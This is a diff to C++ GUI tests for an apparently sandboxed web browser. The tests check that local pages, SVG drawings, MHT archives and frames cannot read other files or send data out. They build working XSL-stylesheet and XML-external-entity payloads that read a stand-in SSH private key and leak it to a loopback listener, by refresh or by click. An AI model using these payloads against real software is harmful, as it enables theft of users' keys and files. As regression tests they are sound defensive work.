@@ -148,6 +148,29 @@ protected:
     return false;
   }
 
+  // Puts a stand-in for the desktop's opener first on the path, once a
+  // process (the platform keeps the opener it found first), and answers
+  // what it got during this test.
+  std::function<QByteArray()> StandInOpener() {
+    static const bool onPath = [] {
+      const QString bin = QString::fromStdString(zytest::makeTempDir("bin"));
+      QFile script(bin + "/xdg-open");
+      const bool made =
+          script.open(QIODevice::WriteOnly) &&
+          script.write("#!/bin/sh\necho \"$@\" >> \"$ZY_TEST_OPENED_LOG\"\n") > 0 &&
+          script.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+      qputenv("PATH", (bin + u':').toUtf8() + qgetenv("PATH"));
+      return made;
+    }();
+    EXPECT_TRUE(onPath);
+    const QString log = m_dir + "/opened.log";
+    qputenv("ZY_TEST_OPENED_LOG", log.toUtf8());
+    return [log] {
+      QFile f(log);
+      return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
+    };
+  }
+
   // Runs in a world of the program's own, which sees the page's document
   // whether or not the page's scripts may run.
   QVariant Js(const QString &code) {
@@ -589,6 +612,168 @@ TEST_F(QVWebBrowserGuiTest, ALocalPageSendsNothingByPeerConnections) {
   }
 }
 
+// Received drawings and pages name XSL style sheets (themselves, one inside,
+// one in a data address, one in a web archive, one in a frame beside) that read another file of
+// the user's through an entity of a document they load (which the XML
+// library reads itself, past any request filter, when the engine runs
+// without its sandbox) and refresh to an address that carries it. Nothing is
+// read and nothing arrives.
+TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh") && QDir(m_dir).mkpath("home/Downloads"));
+  Write("home/.ssh/id_ed25519", "SECRET-key");
+  const QByteArray entity = QUrl::toPercentEncoding(
+      "<!DOCTYPE x [<!ENTITY e SYSTEM '" +
+      QUrl::fromLocalFile(m_dir + "/home/.ssh/id_ed25519").toEncoded() + "'>]><x>&e;</x>");
+  const QString read = "document('data:text/xml," + QString::fromLatin1(entity) + "')";
+  const QString sheet =
+      QStringLiteral(
+          "<xsl:stylesheet version='1.0' id='s' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+          "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'><head>"
+          "<title>transformed</title><meta http-equiv='refresh'><xsl:attribute name='content'>"
+          "0;url=HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute></meta></head>"
+          "<body><p>got <xsl:value-of select=\"READ\"/></p></body></html>"
+          "</xsl:template></xsl:stylesheet>")
+          .replace("READ", read)
+          .replace("HTTP", listener.Address());
+  const auto styled = [](const QString &href, const QString &body) {
+    return ("<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='" + href + "'?>\n" +
+            body)
+        .toUtf8();
+  };
+  Write("home/Downloads/self.svg", styled("?#", sheet));
+  Write(
+      "home/Downloads/inside.svg",
+      styled("#s", "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>"));
+  Write("home/Downloads/data.svg",
+        styled("data:text/xml," + QString::fromLatin1(QUrl::toPercentEncoding(sheet)), "<r/>"));
+  Write("home/Downloads/sheet.xhtml", styled("?#", sheet));
+  Write("home/Downloads/page.html", "<html><head><title>page</title></head><body>"
+                                    "<iframe id='f' src='sheet.xhtml'></iframe></body></html>");
+  // A web archive whose page is such a document, encoded.
+  Write("home/Downloads/archive.mht",
+        "MIME-Version: 1.0\r\nContent-Type: multipart/related; boundary=\"B\"\r\n\r\n--B\r\n"
+        "Content-Type: application/xhtml+xml\r\nContent-Location: http://x.invalid/a.xhtml\r\n"
+        "Content-Transfer-Encoding: base64\r\n\r\n" +
+            styled("#s",
+                   "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>")
+                .toBase64() +
+            "\r\n--B--\r\n");
+  // The text of the document and of its frames.
+  const QString allText =
+      QStringLiteral("(function() { var t = document.documentElement.textContent;"
+                     "  for (var i = 0; i < frames.length; ++i)"
+                     "    try { t += frames[i].document.documentElement.textContent; } catch (e) {}"
+                     "  return t; })()");
+  for (const char *name : {"self.svg", "inside.svg", "data.svg", "archive.mht", "page.html"}) {
+    SCOPED_TRACE(name);
+    Load(QStringLiteral("home/Downloads/") + name); // a drawing refused shows nothing
+    LetRun(1000);
+    const QString text = Js(allText).toString();
+    EXPECT_FALSE(text.contains("SECRET")) << text.toStdString();
+    EXPECT_FALSE(text.contains("got")) << text.toStdString(); // no sheet was applied
+  }
+  // The page itself shows, as does a web archive of an HTML page.
+  EXPECT_EQ(m_browser.url(), QUrl::fromLocalFile(m_dir + "/home/Downloads/page.html"));
+  EXPECT_EQ(m_browser.title(), "page");
+  Write("home/Downloads/saved.mht",
+        "MIME-Version: 1.0\r\nContent-Type: multipart/related; type=\"text/html\"; "
+        "boundary=\"B\"\r\n\r\n--B\r\nContent-Type: text/html\r\n"
+        "Content-Location: http://x.invalid/a.html\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
+            QByteArray("<html xmlns='http://www.w3.org/1999/xhtml'><head><title>saved</title>"
+                       "</head><body>saved</body></html>")
+                .toBase64() +
+            "\r\n--B--\r\n");
+  EXPECT_TRUE(Load("home/Downloads/saved.mht"));
+  EXPECT_EQ(m_browser.title(), "saved");
+  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
+}
+
+// A received page holds, in a frame of a data address, a document that names
+// an XSL style sheet; the sheet would read another file of the user's into a
+// link over the whole frame, which one click would send. The frame does not
+// show, and the click sends nothing; a link of the page itself still leads on.
+TEST_F(QVWebBrowserGuiTest, AFrameOfADataAddressSendsNothingOnAClick) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
+  Write("home/.ssh/id_ed25519", "SECRET-key");
+  const QByteArray entity = QUrl::toPercentEncoding(
+      "<!DOCTYPE x [<!ENTITY e SYSTEM '" +
+      QUrl::fromLocalFile(m_dir + "/home/.ssh/id_ed25519").toEncoded() + "'>]><x>&e;</x>");
+  const QString sheet =
+      QStringLiteral(
+          "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+          "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'>"
+          "<body style='margin:0'><a target='_top' style='display:block;height:150px'>"
+          "<xsl:attribute name='href'>HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute>"
+          "got</a></body></html></xsl:template></xsl:stylesheet>")
+          .replace("READ", "document('data:text/xml," + QString::fromLatin1(entity) + "')")
+          .replace("HTTP", listener.Address());
+  const QByteArray styled = "<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='"
+                            "data:text/xml," +
+                            QUrl::toPercentEncoding(sheet) + "'?>\n<r/>";
+  Write("page.html", "<html><head><title>start</title></head><body style='margin:0'>"
+                     "<iframe style='border:0;display:block;width:400px;height:150px' "
+                     "src='data:application/xml;base64," +
+                         styled.toBase64() + "'></iframe><a href='" + listener.Address().toUtf8() +
+                         "/after' style='display:block;height:150px'>after</a></body></html>");
+  ASSERT_TRUE(Load("page.html"));
+  LetRun(1000);
+  for (int i = 0; i < 3; ++i)
+    QTest::mouseClick(m_browser.focusProxy(), Qt::LeftButton, {}, QPoint(50, 50));
+  // Clicks reach the page in order: this one comes after any on the frame.
+  ASSERT_TRUE(HoverLink(QPoint(50, 220), listener.Address() + "/after"));
+  ASSERT_TRUE(
+      ClickUntil(QPoint(50, 220), [&] { return listener.Received().contains("GET /after"); }));
+  EXPECT_FALSE(listener.Received().contains("leak")) << listener.Received().toStdString();
+}
+
+// A page from the disk goes nowhere by itself: a refresh to a web address
+// (which would tell the sender the page was opened) or to another local file,
+// of the page, of a drawing, of a frame, in the viewer and for a thumbnail.
+TEST_F(QVWebBrowserGuiTest, ALocalPageGoesNowhereByItself) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("private"));
+  Write("private/secret.txt", "SECRET-key");
+  Write("other.html", "<html><head><title>other</title></head><body>SECRET-other</body></html>");
+  const QString secret = QUrl::fromLocalFile(m_dir + "/private/secret.txt").toString();
+  const QString web = listener.Address() + "/opened";
+  const auto refresh = [](const QString &to) {
+    return "<meta http-equiv='refresh' content='0;url=" + to + "'>";
+  };
+  Write("web.html",
+        ("<html><head><title>start</title>" + refresh(web) + "</head></html>").toUtf8());
+  Write("file.html",
+        ("<html><head><title>start</title>" + refresh(secret) + "</head></html>").toUtf8());
+  Write("drawing.svg", ("<svg xmlns='http://www.w3.org/2000/svg'><title>start</title>"
+                        "<foreignObject><html:meta xmlns:html='http://www.w3.org/1999/xhtml' "
+                        "http-equiv='refresh' content='0;url=" +
+                        web + "'/></foreignObject></svg>")
+                           .toUtf8());
+  Write("frame.html",
+        ("<html><head>" + refresh("other.html") + "</head><body>frame</body></html>").toUtf8());
+  Write("frames.html", "<html><head><title>start</title></head><body>"
+                       "<iframe id='f' src='frame.html'></iframe></body></html>");
+  for (const bool thumbnail : {false, true}) {
+    m_browser.SetLocalOnly(thumbnail);
+    for (const char *name : {"web.html", "file.html", "drawing.svg", "frames.html"}) {
+      SCOPED_TRACE(QStringLiteral("%1 %2").arg(name).arg(thumbnail).toStdString());
+      // The refusal may end the load as well.
+      Load(QString::fromLatin1(name));
+      LetRun(1000);
+      EXPECT_EQ(m_browser.url().toString().toStdString(),
+                QUrl::fromLocalFile(m_dir + u'/' + QLatin1String(name)).toString().toStdString());
+      EXPECT_EQ(m_browser.title().toStdString(), "start");
+      EXPECT_FALSE(Js("document.documentElement.textContent").toString().contains("SECRET"));
+    }
+    EXPECT_EQ(Js(kFrameText).toString().toStdString(), "frame");
+  }
+  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
+}
+
 // Clicks into a local page follow its links and run none of its handlers: the
 // one that would send what the page read with the navigation does not.
 TEST_F(QVWebBrowserGuiTest, AClickOnALocalPageSendsNoData) {
@@ -615,17 +800,7 @@ TEST_F(QVWebBrowserGuiTest, AClickOnALocalPageSendsNoData) {
 // clicked, after a question that names it; an address a script chooses on
 // a click never does.
 TEST_F(QVWebBrowserGuiTest, OnlyAClickedLinkReachesTheDesktopAfterAQuestion) {
-  // A stand-in for the desktop's opener, first on the path, logs what it gets.
-  ASSERT_TRUE(QDir(m_dir).mkpath("bin"));
-  const QString log = m_dir + "/opened.log";
-  Write("bin/xdg-open", ("#!/bin/sh\necho \"$@\" >> '" + log + "'\n").toUtf8());
-  ASSERT_TRUE(QFile(m_dir + "/bin/xdg-open")
-                  .setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
-  qputenv("PATH", (m_dir + "/bin:").toUtf8() + qgetenv("PATH"));
-  const auto logged = [&] {
-    QFile f(log);
-    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
-  };
+  const auto logged = StandInOpener();
 
   zytest::LoopbackListener web;
   ASSERT_TRUE(web.Listening());
@@ -658,6 +833,40 @@ TEST_F(QVWebBrowserGuiTest, OnlyAClickedLinkReachesTheDesktopAfterAQuestion) {
   ASSERT_TRUE(ProcessUntil([&] { return logged().count("mailto:") == 2; }));
   EXPECT_EQ(logged(), "mailto:x@example.invalid\nmailto:x@example.invalid\n");
   EXPECT_EQ(m_browser.asked, QList<QUrl>(3, QUrl("mailto:x@example.invalid")));
+}
+
+// A web page that swaps its link's address when the button goes down (and
+// scrolls, so that the engine reports the new address under the mouse) hands
+// the desktop nothing; the address shown when the button went down is the
+// only one a click may hand over.
+TEST_F(QVWebBrowserGuiTest, AClickHandsOverOnlyTheLinkUnderTheButtonWhenPressed) {
+  const auto logged = StandInOpener();
+  zytest::LoopbackListener web;
+  ASSERT_TRUE(web.Listening());
+  web.SetPage("<html><head><title>web</title></head><body style='margin:0;height:3000px'>"
+              "<a id='l' href='mailto:shown@example.invalid' style='display:block;height:150px'>"
+              "shown</a><a href='mailto:next@example.invalid' style='display:block;height:100px'>"
+              "next</a><script>var l = document.getElementById('l');"
+              "l.onmousedown = function() { l.href = 'mailto:swapped@example.invalid';"
+              "  scrollBy(0, 1); document.title = 'swapped'; };</script></body></html>");
+  ASSERT_TRUE(LoadWeb(web.Address() + "/page.html"));
+  m_browser.openAnswer = true;
+  QWidget *view = m_browser.focusProxy();
+  ASSERT_TRUE(view);
+  ASSERT_TRUE(HoverLink(QPoint(50, 60), "mailto:shown"));
+  QTest::mousePress(view, Qt::LeftButton, {}, QPoint(50, 60));
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title() == "swapped"; }));
+  // The engine reports the new address under the mouse before the button
+  // comes up, as it would to a user.
+  ASSERT_TRUE(ProcessUntil([&] { return m_status.startsWith("mailto:swapped"); }));
+  QTest::mouseRelease(view, Qt::LeftButton, {}, QPoint(50, 60));
+  // Navigations reach the browser in order: the next link clicked shows that
+  // the swapped one has been judged.
+  ASSERT_TRUE(HoverLink(QPoint(50, 200), "mailto:next"));
+  QTest::mouseClick(view, Qt::LeftButton, {}, QPoint(50, 200));
+  ASSERT_TRUE(ProcessUntil([&] { return logged().contains("next"); }));
+  EXPECT_EQ(logged(), "mailto:next@example.invalid\n");
+  EXPECT_EQ(m_browser.asked, QList<QUrl>({QUrl("mailto:next@example.invalid")}));
 }
 
 // A shortcut naming a script, after a web page of the user's, neither runs it
